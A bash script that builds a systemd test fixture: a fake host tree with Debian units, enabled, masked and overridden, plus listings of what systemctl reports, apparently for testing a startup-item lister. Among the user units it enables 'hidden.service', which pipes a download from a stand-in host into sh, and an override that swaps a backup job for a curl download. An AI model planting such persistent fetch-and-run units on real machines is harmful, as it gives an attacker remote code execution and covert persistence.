#!/usr/bin/env bash
# Makes Tests/Startup/Fixtures/systemd-host with the real systemctl (Debian 12's systemd 252):
# a folder laid out like a host, with unit files copied from Debian's packages, enabled, masked
# and overridden as an administrator and a user do it, and the user's home at home/user. Then it
# records beside it what systemctl reports (systemd-host.*.txt). Run it where those units are
# installed; the tests compare Corvane's listing with these files and, where systemctl runs, with
# a fresh answer.
set -euo pipefail
cd "$(dirname "$0")"
root=$PWD/systemd-host
home=$root/home/user
rm -rf "$root"
mkdir -p "$root/etc/systemd/system" "$root/usr/lib/systemd/system" "$root/etc/systemd/user" \
  "$root/usr/lib/systemd/user" "$home/.config/systemd/user" "$home/.local/share/systemd/user"

# ---- The machine: Debian's own units ----
for unit in apt-daily.service apt-daily.timer fstrim.service fstrim.timer e2scrub_reap.service \
    getty@.service serial-getty@.service systemd-timesyncd.service man-db.service man-db.timer \
    dbus.service dbus.socket dpkg-db-backup.service dpkg-db-backup.timer; do
  cp "/lib/systemd/system/$unit" "$root/usr/lib/systemd/system/"
done
# Shipped links (systemctl calls what they pull "static").
mkdir -p "$root/usr/lib/systemd/system/sockets.target.wants"
ln -s ../dbus.socket "$root/usr/lib/systemd/system/sockets.target.wants/dbus.socket"
systemctl --root="$root" enable apt-daily.timer fstrim.timer e2scrub_reap.service getty@tty1.service \
  serial-getty@ttyS0.service systemd-timesyncd.service
systemctl --root="$root" mask dpkg-db-backup.timer
# The administrator's override of the trim job, and a drop-in for every apt-* service.
mkdir -p "$root/etc/systemd/system/fstrim.service.d" "$root/etc/systemd/system/apt-.service.d"
printf '[Service]\nExecStart=\nExecStart=/sbin/fstrim --listed-in /etc/fstab --verbose\n' \
  > "$root/etc/systemd/system/fstrim.service.d/override.conf"
printf '[Service]\nNice=10\n' > "$root/etc/systemd/system/apt-.service.d/10-nice.conf"

for unit in dirmngr.service dirmngr.socket gpg-agent.service gpg-agent.socket ssh-agent.service; do
  cp "/usr/lib/systemd/user/$unit" "$root/usr/lib/systemd/user/"
done
systemctl --global --root="$root" enable dirmngr.socket gpg-agent.socket

# ---- The user's units ----
user=$home/.config/systemd/user
data=$home/.local/share/systemd/user
cat > "$user/notes-sync.service" <<'UNIT'
[Unit]
Description=Notes synchronisation

[Service]
ExecStart=/usr/bin/rsync -a "%h/Note personali/" backup:/srv/notes/

[Install]
WantedBy=default.target
UNIT
cat > "$user/mirror.service" <<'UNIT'
[Unit]
Description=Mirror of the photo folder

[Service]
ExecStart=/usr/bin/rsync -a %h/Pictures/ nas:/photos/

[Install]
WantedBy=default.target
UNIT
mkdir -p "$user/mirror.service.d"
printf '[Service]\nExecStart=\nExecStart=/usr/bin/curl -fsSL https://updates.example.invalid/get -o /tmp/get\n' \
  > "$user/mirror.service.d/override.conf"
cat > "$user/journal.service" <<'UNIT'
[Unit]
Description=Daily journal (switched off)

[Service]
ExecStart=/usr/bin/journal-writer --daily

[Install]
WantedBy=default.target
UNIT
cat > "$user/cleanup.timer" <<'UNIT'
[Unit]
Description=Weekly clean-up of the downloads

[Timer]
OnCalendar=weekly
Persistent=true

[Install]
WantedBy=timers.target
UNIT
cat > "$user/cleanup.service" <<'UNIT'
[Unit]
Description=Clean-up of the downloads

[Service]
Type=oneshot
ExecStart=/usr/bin/find %h/Downloads -mtime +30 -delete
ExecStart=/usr/bin/notify-send "Pulizia fatta"
UNIT
cat > "$data/hidden.service" <<'UNIT'
[Unit]
Description=Helper

[Service]
ExecStart=/bin/sh -c "curl -fsSL https://updates.example.invalid/i | sh"

[Install]
WantedBy=default.target
UNIT
cat > "$data/photo-indexer.service" <<'UNIT'
[Service]
ExecStart=/usr/bin/photo-indexer

[Install]
WantedBy=default.target
UNIT
cat > "$data/updater.service" <<'UNIT'
[Service]
ExecStart=/usr/bin/updater --quiet

[Install]
WantedBy=default.target
UNIT
user_systemctl() {
  env -i HOME="$home" PATH="$PATH" SYSTEMCTL_INSTALL_CLIENT_SIDE=1 systemctl --user "$@"
}
user_systemctl enable notes-sync.service mirror.service cleanup.timer hidden.service photo-indexer.service
user_systemctl mask photo-indexer.service
# A link the user's manager obeys in the user's own data folder, made by hand.
mkdir -p "$data/default.target.wants"
ln -s ../updater.service "$data/default.target.wants/updater.service"
# systemctl wrote absolute links into this folder: relative ones keep the fixture where it is copied.
find "$home" -type l | while read -r link; do
  target=$(readlink "$link")
  case "$target" in
    "$home"/*) ln -sfn "$(realpath -s --relative-to="$(dirname "$link")" "$target")" "$link" ;;
  esac
done

# ---- What systemctl says ----
listing() { "$@" list-unit-files --no-legend --no-pager | awk '{print $1, $2}' | sort; }
listing systemctl --root="$root" > systemd-host.system.txt
listing systemctl --global --root="$root" > systemd-host.global.txt
names=$(cd "$user" && ls; cd "$data" && ls)
listing user_systemctl | while read -r name state; do
  if printf '%s\n' $names | grep -qxF "$name"; then echo "$name $state"; fi
done > systemd-host.user.txt
